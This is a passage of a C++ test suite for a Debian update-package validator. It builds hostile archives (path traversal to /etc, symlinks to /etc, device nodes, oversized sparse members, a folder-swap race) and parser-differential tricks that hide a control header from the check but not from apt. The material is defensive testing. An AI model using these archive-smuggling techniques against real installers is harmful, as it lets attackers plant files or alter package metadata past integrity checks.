		// what a guard forked, the guard reaps.
		auto direct = std::set<pid_t>();
		for (const auto pid : forks) {
			if (parentOf(pid) == child) {
				direct.insert(pid);
			}
		}
		// What must end by the kill: the tools the program started itself
		// and those that tools started; a guard reaps what it started.
		auto judged = std::set<pid_t>();
		auto nestedHere = false;
		for (const auto &[pid, name] : started) {
			const auto parent = parentOf(pid);
			if (started.count(parent) || parent == child) {
				judged.insert(pid);
			}
			nestedHere = nestedHere || started.count(parent);
		}
		nested += nestedHere ? 1 : 0;
		::kill(child, SIGKILL);
		auto status = 0;
		ASSERT_EQ(::waitpid(child, &status, 0), child);
		// The guards go on first and end: what they were to end is ended
		// by then. The tools are still held. A fork that is no guard yet
		// (it blocks SIGTERM as one) starts nothing now; one may wait on
		// its killed parent for good, so it is ended here.
		auto ended = std::map<pid_t, int>();
		for (const auto pid : forks) {
			if (!BlocksSigterm(pid)) {
				::kill(pid, SIGKILL);
			}
			::kill(pid, SIGCONT);
		}
		for (auto left = direct; !left.empty();) {
			const auto pid = ::waitpid(-1, &status, 0);
			ASSERT_GT(pid, 0);
			ended[pid] = status;
			left.erase(pid);
		}
		for (const auto &[pid, name] : started) {
			::kill(pid, SIGCONT);
		}
		// Everything left ends by itself, run on or killed.
		for (auto pid = ::waitpid(-1, &status, 0); pid > 0; pid = ::waitpid(-1, &status, 0)) {
			ended[pid] = status;
		}
		for (const auto pid : judged) {
			++tools;
			const auto i = ended.find(pid);
			if (i == ended.end()
				|| !WIFSIGNALED(i->second)
				|| WTERMSIG(i->second) != SIGKILL) {
				survivors.push_back(started[pid]);
			}
		}
	}
	::prctl(PR_SET_CHILD_SUBREAPER, 0);
	EXPECT_GT(nested, 0);
	EXPECT_GT(tools, 0);
	EXPECT_TRUE(survivors.empty()) << survivors.size() << " of " << tools
		<< " ran on: " << survivors.join(' ').toStdString();
}

// The program of the test above: checks without end, told on descriptor 3
// once they begin.
TEST(UpdatePackageTest, DISABLED_ChecksWithoutEnd) {
	const auto package = QFile::decodeName(qgetenv("KORVID_TEST_CHECK_PACKAGE"));
	if (package.isEmpty()) {
		GTEST_SKIP() << "run by NothingACheckStartsOutlivesTheProgram only";
	}
	(void)::write(3, "s", 1);
	::close(3);
	while (true) {
		(void)CheckPackage(package, ExpectedHere());
	}
}

// The package the check writes is hashed through the descriptor it was
// written through and moved below the folders' descriptors: another
// process of the user that swaps the check's folder for a link, once the
// written package appears there, gets no other bytes handed back.
TEST(UpdatePackageTest, ASwappedCheckFolderHandsBackNoOtherBytes) {
	auto dir = QTemporaryDir();
	const auto updates = dir.filePath("updates");
	const auto planted = dir.filePath("planted");
	ASSERT_TRUE(QDir().mkpath(updates));
	ASSERT_TRUE(QDir().mkpath(planted));
	const auto other = ReadAll(MakePackage(dir, { .members = {
		{ .path = kFiles + "/planted", .content = "not checked" },
	} }));
	ASSERT_FALSE(WriteFile(dir, "planted/rebuilt.deb", other).isEmpty());
	ASSERT_FALSE(WriteFile(dir, "planted/package.deb", other).isEmpty());
	const auto path = updates + "/update.deb";
	ASSERT_TRUE(QFile::copy(MakePackage(dir, {}), path));

	auto wake = std::array<int, 2>();
	ASSERT_EQ(::pipe(wake.data()), 0);
	auto swapped = false;
	auto swapper = std::thread([&] {
		const auto in = ::inotify_init1(IN_CLOEXEC);
		const auto encoded = QFile::encodeName(updates);
		::inotify_add_watch(in, encoded.constData(), IN_CREATE | IN_ONLYDIR);
		auto folder = QByteArray();
		auto buffer = std::array<char, 4096>();
		while (!swapped) {
			auto fds = std::array<pollfd, 2>{
				pollfd{ .fd = in, .events = POLLIN },
				pollfd{ .fd = wake[0], .events = POLLIN },
			};
			if (::poll(fds.data(), 2, -1) <= 0 || fds[1].revents) {
				break;
			}
			const auto size = ::read(in, buffer.data(), buffer.size());
			for (auto offset = ssize_t(0); offset < size;) {
				const auto event = reinterpret_cast<const inotify_event*>(buffer.data() + offset);
				offset += ssize_t(sizeof(inotify_event) + event->len);
				const auto name = QByteArray(event->len ? event->name : "");
				if (folder.isEmpty() && name.startsWith(".check-")) {
					folder = encoded + '/' + name;
					::inotify_add_watch(in, folder.constData(), IN_CREATE);
				}
			}
			if (!folder.isEmpty()
				&& QFileInfo::exists(QFile::decodeName(folder + "/rebuilt.deb"))) {
				const auto moved = QFile::encodeName(dir.filePath("moved"));
				swapped = (::rename(folder.constData(), moved.constData()) == 0)
					&& (::symlink(QFile::encodeName(planted).constData(), folder.constData()) == 0);
			}
		}
		::close(in);
	});
	auto digest = QByteArray();
	const auto result = CheckPackage(path, ExpectedHere(), &digest);
	(void)::write(wake[1], "x", 1);
	swapper.join();
	::close(wake[0]);
	::close(wake[1]);
	EXPECT_TRUE(swapped);
	const auto stored = ReadAll(path);
	EXPECT_NE(stored, other);
	if (result == Failure::None) {
		EXPECT_EQ(digest, QCryptographicHash::hash(
			stored,
			QCryptographicHash::Sha256).toHex());
		EXPECT_FALSE(stored.contains("not checked"));
	}
	// What was planted stays as it was.
	EXPECT_EQ(ReadAll(planted + "/rebuilt.deb"), other);
}

// A download's file is its own, and one that a killed download left is
// removed by the next download once no download runs in the folder: not
// while another instance's runs, nor anything named otherwise.
TEST(UpdatePackageTest, DownloadFilesAreEachDownloadsOwn) {
	auto dir = QTemporaryDir();
	const auto files = [&] {
		return QDir(dir.path()).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
	};
	const auto stale = WriteFile(dir, ".download-Abc123.part", "killed");
	const auto others = QStringList{ ".download-Abc12.part", ".korvid.deb.part", "korvid.deb" };
	for (const auto &name : others) {
		ASSERT_FALSE(WriteFile(dir, name, "kept").isEmpty());
	}
	ASSERT_TRUE(QFile::link(stale, dir.filePath(".download-Link12.part")));
	{
		// Another instance's download runs.
		const auto held = ::open(QFile::encodeName(dir.path()).constData(), O_RDONLY | O_DIRECTORY);
		ASSERT_GE(held, 0);
		ASSERT_EQ(::flock(held, LOCK_SH), 0);
		auto first = PartFile(dir.path());
		auto second = PartFile(dir.path());
		ASSERT_TRUE(first.valid());
		ASSERT_TRUE(second.valid());
		EXPECT_NE(first.path(), second.path());
		EXPECT_TRUE(QFileInfo(first.path()).isFile());
		EXPECT_TRUE(QFileInfo(second.path()).isFile());
		EXPECT_TRUE(QFileInfo::exists(stale));
		::close(held);
	}
	// Both gone with their downloads; the stale one stayed while they ran.
	EXPECT_EQ(files().size(), others.size() + 2) << files().join(' ').toStdString();
	{
		const auto next = PartFile(dir.path());
		ASSERT_TRUE(next.valid());
		EXPECT_FALSE(QFileInfo::exists(stale));
		EXPECT_TRUE(QFileInfo(dir.filePath(".download-Link12.part")).isSymLink());
		for (const auto &name : others) {
			EXPECT_EQ(ReadAll(dir.filePath(name)), "kept") << name.toStdString();
		}
	}
}

// A package folder of a path up to the bound is checked; one a byte past
// it is refused as such before anything is written there.
TEST(UpdatePackageTest, AFolderPathPastTheBoundIsRefusedFirst) {
	auto dir = QTemporaryDir();
	const auto package = MakePackage(dir, {});
	const auto deep = [&](int bytes) {
		auto folder = QFileInfo(dir.path()).absoluteFilePath();
		while (folder.size() < bytes) {
			folder += '/' + QString(std::min(200, bytes - int(folder.size()) - 1), 'd');
		}
		EXPECT_EQ(folder.size(), bytes);
		EXPECT_TRUE(QDir().mkpath(folder));
		const auto path = folder + "/update.deb";
		EXPECT_TRUE(QFile::copy(package, path));
		return path;
	};
	const auto fits = deep(MaxFolderPathBytes());
	EXPECT_EQ(CheckPackage(fits, ExpectedHere()), Failure::None);
	const auto past = deep(MaxFolderPathBytes() + 1);
	EXPECT_EQ(CheckPackage(past, ExpectedHere()), Failure::FolderPathTooLong);
	EXPECT_EQ(
		QDir(QFileInfo(past).absolutePath()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
		QStringList{ "update.deb" });
}

TEST(UpdatePackageTest, FilesOverTheBoundAreRefusedBeforeAnyUnpacking) {
	auto dir = QTemporaryDir();
	// 600 MiB of zeros: a package of well under a megabyte.
	const auto path = MakePackage(dir, {
		.members = { { .path = kFiles + "/blob", .sparseSize = qint64(600) << 20 } },
	});
	ASSERT_LT(QFileInfo(path).size(), 8 << 20);

	// The peak resident size starts again from here.
	{
		auto refs = QFile("/proc/self/clear_refs");
		if (refs.open(QIODevice::WriteOnly)) {
			refs.write("5");
		}
	}
	const auto before = StatusKiB("VmRSS:");
	const auto got = CheckPackage(path, ExpectedHere());
	const auto peak = StatusKiB("VmHWM:");

	EXPECT_EQ(got, Failure::UnpackedTooLarge) << FailureText(got).toStdString();
	// Nothing left beside the package, and the check held far less than
	// the files.
	EXPECT_EQ(FolderBytes(dir.path()), QFileInfo(path).size());
	if (before > 0 && peak > 0) {
		EXPECT_LT(peak - before, 64 * 1024) << "KiB";
	}
}

// A GNU tar header with its checksum.
[[nodiscard]] QByteArray Header(
		const QByteArray &name,
		char type,
		qint64 size = 0,
		int mode = 0644,
		const QByteArray &link = QByteArray(),
		const QByteArray &prefix = QByteArray()) {
	const auto posix = !prefix.isEmpty();
	auto block = QByteArray(512, '\0');
	const auto put = [&](int offset, const QByteArray &value) {
		std::copy(value.begin(), value.end(), block.begin() + offset);
	};
	const auto octal = [&](int offset, int width, qint64 value) {
		put(offset, QByteArray::number(value, 8).rightJustified(width - 1, '0'));
	};
	put(0, name.left(100));
	octal(100, 8, mode);
	octal(108, 8, 0);
	octal(116, 8, 0);
	octal(124, 12, size);
	octal(136, 12, 0);
	block[156] = type;
	put(157, link.left(100));
	put(257, posix ? QByteArray("ustar\0" "00", 8) : QByteArray("ustar  \0", 8));
	put(265, "root");
	put(297, "root");
	put(345, prefix);
	put(148, "        ");
	auto sum = 0;
	for (const auto ch : block) {
		sum += uchar(ch);
	}
	put(148, QByteArray::number(sum, 8).rightJustified(6, '0') + '\0' + ' ');
	return block;
}

[[nodiscard]] QByteArray Padded(const QByteArray &data) {
	return data + QByteArray((512 - data.size() % 512) % 512, '\0');
}

[[nodiscard]] QByteArray End() {
	return QByteArray(1024, '\0');
}

// The header with `bytes` put at `offset` and its checksum made again: the
// sum of its bytes taken unsigned, as tar writes it, or taken signed.
[[nodiscard]] QByteArray Patched(
		QByteArray block,
		int offset,
		const QByteArray &bytes,
		bool signedSum = false) {
	std::copy(bytes.begin(), bytes.end(), block.begin() + offset);
	std::fill(block.begin() + 148, block.begin() + 156, ' ');
	auto sum = 0;
	for (const auto ch : block) {
		sum += signedSum ? int(static_cast<signed char>(ch)) : int(uchar(ch));
	}
	const auto field = QByteArray::number(sum, 8).rightJustified(6, '0') + '\0' + ' ';
	std::copy(field.begin(), field.end(), block.begin() + 148);
	return block;
}

[[nodiscard]] QByteArray LongName(char type, const QByteArray &value) {
	return Header("././@LongLink", type, value.size() + 1) + Padded(value + '\0');
}

[[nodiscard]] QByteArray TarFile(const QByteArray &name, const QByteArray &content, int mode = 0644) {
	return Header(name, '0', content.size(), mode) + Padded(content);
}

TEST(UpdatePackageTest, DataListingOfHandMadeStreams) {
	const auto base = "./opt/apps/" + kId.toUtf8() + "/files/";
	const auto file = [&](const QByteArray &name, const QByteArray &data) {
		return Header(base + name, '0', data.size()) + Padded(data);
	};
	struct Case {
		const char *name;
		QByteArray stream;
		Failure expected;
		qint64 bound = kMaxUnpackedSize;
	};
	const auto longName = base + QByteArray(150, 'n');
	const auto cases = std::vector<Case>{
		{ "plain", file("a", "one") + file("b", "two") + End(), Failure::None },
		{ "GNU long name", Header("././@LongLink", 'L', longName.size() + 1)
			+ Padded(longName + '\0') + Header("cut", '0', 1) + Padded("x") + End(),
			Failure::None },
		{ "long name leading out", Header("././@LongLink", 'L', 20)
			+ Padded("./etc/cron.d/korvid\0") + Header(base + "x", '0', 1)
			+ Padded("x") + End(), Failure::ForeignPath },
		// dpkg reads a POSIX prefix, apt does not.
		{ "ustar prefix leading out", Header("passwd", '0', 1, 0644, {}, "./etc")
			+ Padded("x") + End(), Failure::NotDebian },
		{ "ustar prefix inside", Header("a", '0', 1, 0644, {}, base.chopped(1))
			+ Padded("x") + End(), Failure::NotDebian },
		{ "a size in base-256", Patched(Header(base + "a", '0', 0), 124,
			QByteArray("\x80\0\0\0\0\0\0\0\0\0\0\x01", 12)) + Padded("x") + End(),
			Failure::NotDebian },
		{ "a size after spaces", Patched(Header(base + "a", '0', 0), 124,
			"          1") + Padded("x") + End(), Failure::NotDebian },
		{ "a time of no number", Patched(Header(base + "a", '0', 1), 136,
			"xxxxxxxxxxx") + Padded("x") + End(), Failure::NotDebian },
		{ "a name with bytes after its zero", Patched(Header(base + "a", '0', 1),
			base.size() + 2, "x") + Padded("x") + End(), Failure::NotDebian },
		{ "an old-style regular file", Patched(Header(base + "a", '0', 1), 156,
			QByteArray(1, '\0')) + Padded("x") + End(), Failure::NotDebian },
		{ "padding that is not zero", Header(base + "a", '0', 1)
			+ 'x' + QByteArray(511, 'y') + End(), Failure::NotDebian },
		{ "two long names for one member", LongName('L', base + "x")
			+ LongName('L', base + "y") + Header("cut", '0', 1) + Padded("x") + End(),
			Failure::NotDebian },
		{ "a long link before a file", LongName('K', "/etc") + file("a", "one") + End(),
			Failure::NotDebian },
		{ "a path with //", file("/a", "one") + End(), Failure::MalformedName },
		{ "a path with /./", file("./a", "one") + End(), Failure::MalformedName },
		{ "character device", Header(base + "tty", '3') + End(), Failure::UnsafeEntry },
		{ "block device", Header(base + "sda", '4') + End(), Failure::UnsafeEntry },
		{ "pax header", Header("./PaxHeaders/x", 'x', 1) + Padded("x") + End(),
			Failure::NotDebian },
		{ "absolute path as dpkg reads it", Header("/etc/passwd", '0', 1)
			+ Padded("x") + End(), Failure::MalformedName },
		{ "path stepping up", Header(base + "../../../../etc/x", '0', 1)
			+ Padded("x") + End(), Failure::MalformedName },
		{ "listed twice", file("a", "one") + file("a", "two") + End(),
			Failure::DuplicatePath },
		// Each refusal names its own fault.
		{ "a file, then a folder of its path", file("a", "one")
			+ Header(base + "a/", '5') + End(), Failure::KindConflict },
		{ "a folder, then a file at its path", Header(base + "d/", '5')
			+ file("d/x", "one") + file("d", "two") + End(), Failure::KindConflict },
		{ "a file below a file", file("a", "one") + file("a/b", "two") + End(),
			Failure::BelowFileOrLink },
		{ "a file writable by all", Header(base + "a", '0', 1, 0666) + Padded("x")
			+ End(), Failure::WritableByAll },
		{ "a sticky folder", Header(base + "d/", '5', 0, 01777) + End(),
			Failure::SetIdBit },
		{ "a folder at the desktop entry's place",
			Header("./usr/share/applications/" + kId.toUtf8() + ".desktop/", '5')
			+ End(), Failure::ProgramCopyKind },
		{ "a folder at the udev rule's place",
			Header("./lib/udev/rules.d/70-korvid-printers.rules/", '5') + End(),
			Failure::ProgramCopyKind },
		{ "folder of the program as a link", Header("./opt/apps/" + kId.toUtf8(), '2',
			0, 0777, "/etc") + End(), Failure::ForeignPath },
		{ "sizes over the bound", file("a", QByteArray(600, 'a'))
			+ file("b", QByteArray(600, 'b')) + End(), Failure::UnpackedTooLarge, 1000 },
		{ "entries after the end", file("a", "one") + End()
			+ Header("./etc/passwd", '0', 1) + Padded("x") + End(), Failure::NotDebian },
		{ "no end", file("a", "one"), Failure::NotDebian },
		{ "a tar record of zeros after the end", file("a", "one") + End()
			+ QByteArray(9 * 1024, '\0'), Failure::None },
		{ "zeros past the bound after the end", file("a", "one") + End()
			+ QByteArray(kMaxTrailer, '\0'), Failure::NotDebian },
		{ "a folder carrying bytes", Header(base + "d", '5', 4)
			+ Padded("data") + End(), Failure::NotDebian },
		{ "bad checksum", QByteArray(Header(base + "a", '0', 1)).replace(0, 1, "X")
			+ Padded("x") + End(), Failure::NotDebian },
	};
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		// Whole, and one byte at a time: the same reading.
		for (const auto piece : { qsizetype(c.stream.size()), qsizetype(1) }) {
			auto listing = DataListing(kId, c.bound);
			for (auto i = qsizetype(0); i < c.stream.size(); i += piece) {
				if (!listing.feed(c.stream.constData() + i, std::min(piece, c.stream.size() - i))) {
					break;
				}
			}
			EXPECT_EQ(listing.finish(), c.expected) << piece;
			if (c.expected == Failure::None && piece == 1) {
				EXPECT_FALSE(listing.sums().empty());
			}
		}
	}
	auto listing = DataListing(kId);
	const auto stream = file("a", "one") + End();
	ASSERT_TRUE(listing.feed(stream.constData(), stream.size()));
	ASSERT_EQ(listing.finish(), Failure::None);
	const auto sums = std::map<QByteArray, QByteArray>{
		{ "opt/apps/" + kId.toUtf8() + "/files/a",
			QCryptographicHash::hash("one", QCryptographicHash::Md5).toHex() },
	};
	EXPECT_EQ(listing.sums(), sums);
}

// A tool's standard output, and whether it ended well.
[[nodiscard]] std::pair<bool, QByteArray> Output(
		const QString &program,
		const QStringList &arguments) {
	auto process = QProcess();
	process.setProcessChannelMode(QProcess::SeparateChannels);
	process.start(program, arguments);
	const auto ended = process.waitForFinished(-1);
	return {
		ended && process.exitStatus() == QProcess::NormalExit && !process.exitCode(),
		process.readAllStandardOutput(),
	};
}

// Fields by their lower-case names: the order apt prints them in is its
// own.
[[nodiscard]] std::map<QByteArray, QByteArray> FieldMap(const QByteArray &text) {
	auto result = std::map<QByteArray, QByteArray>();
	const auto fields = ParseControl(text);
	EXPECT_TRUE(fields.has_value()) << text.toStdString();
	for (const auto &[name, value] : fields.value_or(ControlFields())) {
		result[name.toLower()] = value;
	}
	return result;
}

// apt reading nothing but the system's package status, with pkexec, which
// the program's package depends on, taken as installed.
[[nodiscard]] QStringList AptOptions(const QTemporaryDir &apt) {
	QDir().mkpath(apt.filePath("lists/partial"));
	QDir().mkpath(apt.filePath("parts"));
	auto status = ReadAll("/var/lib/dpkg/status");
	if (!status.contains("\nPackage: pkexec\n") && !status.startsWith("Package: pkexec\n")) {
		if (!status.isEmpty() && !status.endsWith("\n\n")) {
			status += '\n';
		}
		status += "Package: pkexec\nStatus: install ok installed\nPriority: optional\n"
			"Section: admin\nMaintainer: Test <test@example.invalid>\n"
			"Architecture: all\nVersion: 999\nDescription: test\n\n";
	}
	const auto statusPath = apt.filePath("status");
	auto file = QFile(statusPath);
	EXPECT_TRUE(file.open(QIODevice::WriteOnly));
	file.write(status);
	file.close();
	return {
		"-o", "Dir::Cache::pkgcache=",
		"-o", "Dir::Cache::srcpkgcache=",
		"-o", "Dir::State::Lists=" + apt.filePath("lists"),
		"-o", "Dir::State::status=" + statusPath,
		"-o", "Dir::Etc::SourceList=/dev/null",
		"-o", "Dir::Etc::SourceParts=" + apt.filePath("parts"),
		"-o", "Debug::NoLocking=1",
	};
}

// What apt and dpkg read of an accepted package, side by side with what
// the check read of the streams dpkg-deb gave it. Only simulations: apt
// reads the system's package status and writes nothing, no list of
// another source is read.
void ExpectReadersAgree(const QString &path, std::vector<QString> &absent) {
	auto control = ControlListing({ "postinst" });
	const auto [controlOk, controlTar] = Output("dpkg-deb", { "--ctrl-tarfile", path });
	ASSERT_TRUE(controlOk);
	ASSERT_TRUE(control.feed(controlTar.constData(), controlTar.size()));
	ASSERT_EQ(control.finish(), Failure::None);
	const auto checked = FieldMap(control.members().at("control"));
	auto listing = DataListing(kId);
	const auto [dataOk, dataTar] = Output("dpkg-deb", { "--fsys-tarfile", path });
	ASSERT_TRUE(dataOk);
	ASSERT_TRUE(listing.feed(dataTar.constData(), dataTar.size()));
	ASSERT_EQ(listing.finish(), Failure::None);

	const auto [fieldsOk, dpkgFields] = Output("dpkg-deb", { "--field", path });
	EXPECT_TRUE(fieldsOk);
	EXPECT_EQ(FieldMap(dpkgFields), checked) << "dpkg-deb --field";

	auto tarFile = QTemporaryFile();
	ASSERT_TRUE(tarFile.open());
	tarFile.write(dataTar);
	tarFile.flush();
	const auto [listed, names] = Output("tar", {
		"--list",
		"--quoting-style=literal",
		"--file",
		tarFile.fileName() });
	EXPECT_TRUE(listed);
	auto tarPaths = std::set<QByteArray>();
	for (const auto &name : names.split('\n')) {
		if (!name.isEmpty()) {
			tarPaths.insert(NormalPath(name).value_or("(refused) " + name));
		}
	}
	EXPECT_EQ(tarPaths, listing.paths()) << "dpkg-deb --fsys-tarfile | tar --list";

	auto apt = QTemporaryDir();
	const auto options = AptOptions(apt);
	if (QStandardPaths::findExecutable("apt-cache").isEmpty()
		|| QStandardPaths::findExecutable("apt-get").isEmpty()) {
		absent.push_back("apt");
		return;
	}
	const auto [shown, records] = Output("apt-cache", options + QStringList{ "show", path });
	EXPECT_TRUE(shown);
	auto aptFields = std::map<QByteArray, QByteArray>();
	// The record of this file: the system may know other versions.
	for (auto from = qsizetype(0); from < records.size();) {
		const auto end = records.indexOf("\n\n", from);
		const auto record = records.mid(from, (end < 0) ? -1 : (end + 1 - from));
		if (record.contains("\nFilename: " + QFile::encodeName(path) + '\n')) {
			aptFields = FieldMap(record);
		}
		from = (end < 0) ? records.size() : (end + 2);
	}
	for (const auto added : {
			"description-md5",
			"filename",
			"size",
			"md5sum",
			"sha1",
			"sha256",
			"sha512" }) {
		aptFields.erase(added);
	}
	EXPECT_EQ(aptFields, checked) << "apt-cache show";

	const auto [planned, plan] = Output(
		"apt-get",
		options + QStringList{ "--simulate", "install", path });
	EXPECT_TRUE(planned);
	auto actions = std::set<QByteArray>();
	for (const auto &line : plan.split('\n')) {
		const auto words = line.split(' ');
		if (words.size() > 1
			&& QByteArrayList{ "Inst", "Conf", "Remv", "Purg" }.contains(words[0])) {
			actions.insert(words[0] + ' ' + words[1]);
		}
	}
	const auto id = kId.toUtf8();
	EXPECT_EQ(actions, (std::set<QByteArray>{ "Inst " + id, "Conf " + id }))
		<< "apt-get --simulate install";
}

TEST(UpdatePackageTest, AptAndDpkgReadWhatTheCheckRead) {
	auto dir = QTemporaryDir();
	const auto id = kId.toUtf8();
	const auto files = "./opt/apps/" + id + "/files/";
	const auto folders = Header("./opt/", '5', 0, 0755)
		+ Header("./opt/apps/", '5', 0, 0755)
		+ Header("./opt/apps/" + id + "/", '5', 0, 0755)
		+ Header(files, '5', 0, 0755);
	const auto root = Header("./", '5', 0, 0755);
	const auto head = "Package: " + id + "\nVersion: 1.9.1\nArchitecture: all\n"
		"Maintainer: Korvid <support@korvid.example>\n";
	const auto plainControl = head + "Description: Label design\n";
	const auto sums = [](const std::vector<std::pair<QByteArray, QByteArray>> &list) {
		auto result = QByteArray();
		for (const auto &[name, content] : list) {
			result += QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex()
				+ "  " + name.mid(2) + '\n';
		}
		return result;
	};
	const auto program = files + "korvid";
	const auto extra = files + "extra";
	const auto controlTar = [&](const QByteArray &text, const QByteArray &md5sums) {
		return root + TarFile("./control", text) + TarFile("./md5sums", md5sums) + End();
	};
	const auto deb = [&](const QByteArray &control, const QByteArray &data) {
		static auto counter = 0;
		return WriteFile(dir, QString("hand%1.deb").arg(++counter), ArFile({
			{ "debian-binary", "2.0\n" },
			{ "control.tar", control },
			{ "data.tar", data } }));
	};

	// dpkg-deb's own form, with a GNU long name and a long link.
	const auto longName = files + QByteArray(120, 'n');
	const auto longLink = "/opt/apps/" + id + "/files/" + QByteArray(120, 'n');
	const auto plain = deb(
		controlTar(plainControl, sums({ { program, "program" }, { longName, "long" } })),
		root + folders + TarFile(program, "program", 0755)
			+ LongName('L', longName) + TarFile(longName.left(100), "long")
			+ LongName('K', longLink) + Header(files + "link", '2', 0, 0777, longLink.left(100))
			+ End());

	// Read as 98,304 bytes by the check and GNU tar, as 32,768 by apt,
	// which then finds a control header of its own inside, and keeps it.
	auto big = Header("./control", '0', 0);
	big = Patched(big, 124, QByteArray("\x80\0\0\0\0\0\0\0\0\x01\x80\0", 12));
	// The check reads apt's header and its first line as one continuation
	// line of the field before.
	const auto aptControl = "Conflicts: xdotool\n" + plainControl + " x";
	auto hidden = QByteArray("Xb: filler\n ");
	hidden += QByteArray(32768 - hidden.size(), 'a');
	hidden += Header("./control", '0', aptControl.size()) + Padded(aptControl);
	hidden += QByteArray(98304 - 1 - hidden.size(), '\0') + '\n';
	const auto base256 = deb(
		root + big + hidden + TarFile("./md5sums", sums({ { program, "program" } })) + End(),
		root + folders + TarFile(program, "program", 0755) + End());

	// A name-less entry dpkg's extractor takes for the end of the archive.
	const auto withExtra = controlTar(
		plainControl,
		sums({ { program, "program" }, { extra, "extra" } }));
	const auto endBefore = [&](const QByteArray &end) {
		return deb(withExtra, folders + TarFile(program, "program", 0755)
			+ end + TarFile(extra, "extra") + End());
	};
	const auto timeless = endBefore(
		Patched(Header("", '5', 0, 0755), 136, QByteArray("xxxxxxxxxxx\0", 12)));
	const auto signedEnd = endBefore(
		Patched(Header("", '5', 0, 0755), 157, "\xff\xfe", true));

	// Forms that make the install fail after the check.
	const auto accented = files + "caf\xc3\xa9";
	const auto signedSum = deb(
		controlTar(plainControl, sums({ { program, "program" }, { accented, "x" } })),
		root + folders + TarFile(program, "program", 0755)
			+ Patched(Header(accented, '0', 1), 0, accented, true) + Padded("x") + End());
	const auto programSums = sums({ { program, "program" } });
	const auto plainData = root + folders + TarFile(program, "program", 0755) + End();
	const auto doubleSlash = deb(
		root + TarFile(".//control", plainControl) + TarFile("./md5sums", programSums) + End(),
		plainData);
	auto unended = LongName('L', "./md5sums");
	unended = Patched(unended.left(512), 124, "00000000011") + Padded("./md5sums.x");
	const auto noZero = deb(
		root + TarFile("./control", plainControl)
			+ unended + TarFile("./md5sums", programSums) + End(),
		plainData);
	const auto typed = deb(
		controlTar(plainControl, programSums),
		root + folders + TarFile(program, "program", 0170644) + End());

	struct Case {
		const char *name;
		QString path;
		Failure expected;
	};
	const auto cases = std::vector<Case>{
		{ "dpkg-deb, gzip", MakePackage(dir, {}), Failure::None },
		{ "dpkg-deb, xz", MakePackage(dir, { .compression = "xz" }), Failure::None },
		{ "dpkg-deb, zstd", MakePackage(dir, { .compression = "zstd" }), Failure::None },
		{ "dpkg-deb, none", MakePackage(dir, { .compression = "none" }), Failure::None },
		{ "hand-made in dpkg-deb's form", plain, Failure::None },
		{ "a control size in base-256", base256, Failure::NotDebian },
		{ "a name-less entry with a time of no number", timeless, Failure::NotDebian },
		{ "a name-less entry with the signed checksum", signedEnd, Failure::NotDebian },
		{ "a checksum of the signed sum", signedSum, Failure::NotDebian },
		{ "a control file named .//control", doubleSlash, Failure::MalformedName },
		{ "a long name without its closing zero", noZero, Failure::NotDebian },
		{ "a mode with file-type bits", typed, Failure::NotDebian },
	};
	auto absent = std::vector<QString>();
	for (const auto &c : cases) {
		SCOPED_TRACE(c.name);
		const auto got = CheckPackage(c.path, ExpectedHere());
		EXPECT_EQ(got, c.expected) << FailureText(got).toStdString();
		if (got == Failure::None) {
			ExpectReadersAgree(c.path, absent);
		}
	}
	if (!absent.empty()) {
		GTEST_SKIP() << "not installed: apt-cache or apt-get";
	}
}

TEST(UpdatePackageTest, ControlMembersTakeOnlyTheirOwnBytes) {
	const auto control = QByteArray("Package: " + kId.toUtf8() + "\n");
	const auto member = Header("./control", '0', control.size()) + Padded(control);
	const auto read = [](const QByteArray &stream) {
		auto listing = std::make_unique<ControlListing>(std::set<QByteArray>());
		listing->feed(stream.constData(), stream.size());
		return listing;
	};
	const auto plain = read(Header("./", '5', 0, 0755) + member + End());
	EXPECT_EQ(plain->finish(), Failure::None);
	EXPECT_EQ(plain->members().at("control"), control);

	// The root folder's header giving it bytes, after a member: they are
	// nobody's.
	const auto after = read(member
		+ Header("./", '5', 4096, 0755)
		+ Padded(QByteArray(4096, 'C'))
		+ End());
	EXPECT_EQ(after->finish(), Failure::NotDebian);
	EXPECT_EQ(after->members().at("control"), control);

	// 64 MiB announced: refused at the header, before any of it arrives.
	auto listing = ControlListing({});
	const auto stream = member + Header("./", '5', qint64(64) << 20, 0755);
	EXPECT_FALSE(listing.feed(stream.constData(), stream.size()));
	EXPECT_EQ(listing.finish(), Failure::NotDebian);
}

TEST(UpdatePackageTest, DataListingBoundsItsEntriesAndNames) {
	const auto base = "./opt/apps/" + kId.toUtf8() + "/files/";
	// Fed block by block: how many blocks were read when it stopped, or -1.
	const auto blocksRead = [](DataListing &listing, const QByteArray &stream) {
		for (auto i = qsizetype(0); i < stream.size(); i += 512) {
			if (!listing.feed(stream.constData() + i, 512)) {
				return int(i / 512) + 1;
			}
		}
		return -1;
	};
	const auto entry = [&](int i, char type) {
		return Header(
			base + 'd' + QByteArray::number(i).rightJustified(5, '0')
				+ '-' + QByteArray(50, 'x'),
			type,
			0,
			(type == '5') ? 0755 : 0644);
	};
	// The four folders above them, which no member lists, count too.
	constexpr auto kImplied = 4;
	for (const auto &[kind, type, bound, failure] : {
			std::make_tuple("files", '0', kMaxDataEntries, Failure::TooManyEntries),
			std::make_tuple("folders", '5', kMaxDataFolders, Failure::TooManyFolders) }) {
		SCOPED_TRACE(kind);
		const auto listed = bound - kImplied;
		auto entries = QByteArray();
		entries.reserve((listed + 3) * 512);
		for (auto i = 0; i != listed; ++i) {
			entries += entry(i, type);
		}
		{
			SCOPED_TRACE("as many as kept");
			auto listing = DataListing(kId);
			EXPECT_EQ(blocksRead(listing, entries + End()), -1);
			EXPECT_EQ(listing.finish(), Failure::None);
		}
		{
			SCOPED_TRACE("one more");
			auto listing = DataListing(kId);
			EXPECT_EQ(blocksRead(listing, entries + entry(listed, type) + End()), listed + 1);
			EXPECT_EQ(listing.finish(), failure);
		}
		{
			SCOPED_TRACE("one more folder on the way");
			auto listing = DataListing(kId);
			EXPECT_EQ(blocksRead(listing, entries.left((listed - 1) * 512)
				+ Header(base + "new/" + 'd', type, 0, 0755) + End()), listed);
			EXPECT_EQ(listing.finish(), failure);
		}
	}
	{
		SCOPED_TRACE("long names");
		// Some 4,000 bytes, in parts dpkg can unpack.
		auto name = base;
		for (auto i = 0; i != 19; ++i) {
			name += QByteArray(200, 'n') + '/';
		}
		auto stream = QByteArray();
		auto entry = QByteArray();
		const auto fit = int(kMaxDataNameBytes / name.size());
